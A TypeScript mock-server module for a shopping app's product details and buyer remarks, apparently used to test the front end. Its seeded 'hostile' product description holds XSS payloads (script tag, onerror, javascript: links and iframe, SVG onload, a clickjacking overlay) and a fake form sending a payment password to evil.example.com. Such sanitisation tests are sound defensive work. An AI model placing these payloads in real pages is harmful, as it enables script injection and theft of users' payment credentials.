import type { ProductDetail, ProductRemark } from '../../src/contract'
import { answer, type MockContext, refuse } from '../context'
import { countOr } from '../parse'
import { featureState, type MockState } from '../state'
import type { Numbered, Product } from '../types'
import { offersFor, RED_PACKET, REDUCTION, specialCents } from './store-activity'

const base = '/v1/vendrel/product'

/** A buyer's remark on one goods as this service keeps it; goods details list it without `userId`. */
export type KeptRemark = Numbered<ProductRemark, 'id' | 'remarkType'> & {
  productId: number
  account: string
  /** The remarking buyer, null for the seeded strangers. */
  userId: number | null
}

export type NewRemark = Omit<KeptRemark, 'id' | 'createDateStr'> & { createDateStr?: string }

/** The goods whose details text was written to attack the page; the seed keeps it on sale. */
export const HOSTILE_PRODUCT_ID = 2

const hostileDescription =
  '<p>店主推荐，点击下方领取优惠。</p>' +
  '<script>window.__pwned = "script"</script>' +
  '<img src="/files/p/none.svg" onerror="window.__pwned = \'onerror\'">' +
  '<p><a href="javascript:window.__pwned = \'link\'">点此领取优惠</a></p>' +
  '<iframe src="javascript:window.__pwned = \'iframe\'"></iframe>' +
  '<img src="data:image/svg+xml,%3Csvg%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%20onload%3D%22alert(1)%22%2F%3E">' +
  '<p style="position:fixed;inset:0;background:red" onclick="window.__pwned = \'click\'">正品保障，假一赔十。</p>' +
  `<img src="/files/p/${HOSTILE_PRODUCT_ID}-1.svg">` +
  '<form action="https://evil.example.com/steal"><input name="pwd" placeholder="支付密码"><button>确认</button></form>' +
  '<p style="color:#c00;background-image:url(&quot;data:image/svg+xml,%3Csvg%2F%3E&quot;)">限时特惠</p>'

/** The goods whose details text uses the usual rich-text markup of a seller's editor. */
export const RICH_PRODUCT_ID = 3

const richDescription =
  '<h3>产品亮点</h3>' +
  '<p><b>加厚</b>面料，<strong>不起球</strong>，<i>四季</i>可穿，<u>机洗</u>不变形，<s>原价299</s>。</p>' +
  '<p><span style="color:#e4393c;font-size:16px">下单即送收纳袋</span></p>' +
  '<ul><li>尺码：S / M / L</li><li>颜色：藏青、米白</li></ul>' +
  '<ol><li>收货后检查</li><li>七天无理由退换</li></ol>' +
  '<table border="1"><thead><tr><th>尺码</th><th>胸围</th></tr></thead>' +
  '<tbody><tr><td>M</td><td>100cm</td></tr><tr><td colspan="2">以实物为准</td></tr></tbody></table>' +
  '<div style="text-align:center">实拍图</div>' +
  `<img src="/files/p/${RICH_PRODUCT_ID}-1.svg" style="width:50%;border-radius:8px" alt="实拍">`

const descriptions = new Map([
  [HOSTILE_PRODUCT_ID, hostileDescription],
  [RICH_PRODUCT_ID, richDescription],
])

const strangers = ['lmx', 'z', 'shopper_88', 'wy2024', 'tan', 'q7', 'xiaomei', 'joy']
const sayings: [type: number, content: string][] = [
  [0, '质量很好，和描述一致，物流也快。'],
  [0, '第二次购买了，一如既往的好。'],
  [1, '一般般吧，包装有点简陋。'],
  [0, '性价比很高，推荐购买！'],
  [2, '颜色和图片差别有点大，不太满意。'],
  [0, '客服态度很好，耐心解答问题。'],
  [1, '还行，就是发货稍微慢了点。'],
  [0, '做工细致，家人都说好看。'],
]

function seedRemarks(state: MockState): KeptRemark[] {
  const remarks: KeptRemark[] = []
  for (const p of state.products) {
    // The first goods has enough remarks for several pages; the others a few or none.
    const count = p.id === 1 ? 8 : (p.id * 7) % 6
    for (let i = 0; i < count; i++) {
      const k = (p.id + i) % sayings.length
      const [remarkType, content] = sayings[k]
      const who = (p.id * 3 + i) % (strangers.length + state.users.length)
      const user = who < state.users.length ? state.users[who] : null
      remarks.push({
        id: remarks.length + 1,
        productId: p.id,
        userId: user?.id ?? null,
        account: user?.account ?? strangers[who - state.users.length],
        avatar: user?.avatar ?? `/vendrel/avatar/${who}.png`,
        remarkType,
        content,
        // Newest first: later entries of a goods are older.
        createDateStr: new Date(Date.UTC(2024, 5, 28 - i * 3 - (p.id % 5))).toISOString().slice(0, 10),
      })
    }
  }
  return remarks
}

declare module '../state' {
  interface Features {
    remarks: KeptRemark[]
  }
}

const remarkState = (state: MockState) => featureState(state, 'remarks', seedRemarks)

/** The remarks of one goods, newest first. */
export function remarksOf(state: MockState, productId: number): KeptRemark[] {
  return remarkState(state).filter((r) => r.productId === productId)
}

/** Keeps a new remark; it is listed first from now on. */
export function addRemark(state: MockState, remark: NewRemark): KeptRemark {
  const all = remarkState(state)
  const kept: KeptRemark = {
    ...remark,
    id: all.reduce((max, r) => Math.max(max, r.id), 0) + 1,
    createDateStr: remark.createDateStr ?? new Date().toISOString().slice(0, 10),
  }
  all.unshift(kept)
  return kept
}

/** A goods as its details show it to this buyer (null for a guest): the price charged, and the shop's running offers. */
function detailsOf(state: MockState, p: Product, buyerId: number | null): ProductDetail {
  const special = specialCents(state, p)
  const offers = offersFor(state, p.shopId, [], buyerId)
  const yuan = (cents: number) => cents / 100
  return {
    ...p,
    storeId: p.shopId,
    description: descriptions.get(p.id) ?? p.description,
    specialPrice: special === null ? null : { productId: p.id, specialPrice: yuan(special) },
    reduction: offers.filter((a) => a.type === REDUCTION).map((a) => ({ minPrice: yuan(a.minCents), money: yuan(a.moneyCents) })),
    redPackage: offers.filter((a) => a.type === RED_PACKET).map((a) => ({ money: yuan(a.moneyCents) })),
  }
}

export function register({ app, state, user, publicPath }: MockContext): void {
  // A guest may look at goods, their remarks and the guessed likes.
  publicPath(/^\/v1\/vendrel\/product\/(details|good\/remark\/rate|remark)\/[^/]+$/)

  const product = (id: string) => state.products.find((p) => String(p.id) === id && p.type === 1)

  app.get(`${base}/details/:id`, (c) => {
    const p = product(c.req.param('id'))
    return p ? answer(c, 'getShopDetails', detailsOf(state, p, user(c)?.id ?? null)) : refuse(c, '商品不存在')
  })

  app.get(`${base}/good/remark/rate/:id`, (c) => {
    const p = product(c.req.param('id'))
    if (!p) return refuse(c, '商品不存在')
    const remarks = remarksOf(state, p.id)
    const good = remarks.filter((r) => r.remarkType === 0).length
    return answer(c, 'getShopRate', remarks.length ? `${Math.round((good * 100) / remarks.length)}%` : '100%')
  })

  app.get(`${base}/remark/:id`, (c) => {
    const p = product(c.req.param('id'))
    if (!p) return refuse(c, '商品不存在')
    const pageSize = countOr(c.req.query('pageSize'), 3)
    const pageNum = countOr(c.req.query('pageNum'), 1)
    const all = remarksOf(state, p.id)
    const list = all.slice((pageNum - 1) * pageSize, pageNum * pageSize).map(({ userId: _u, ...shown }) => shown)
    return answer(c, 'getShopRemark', { list, pages: Math.ceil(all.length / pageSize), total: all.length, pageNum, pageSize })
  })
}
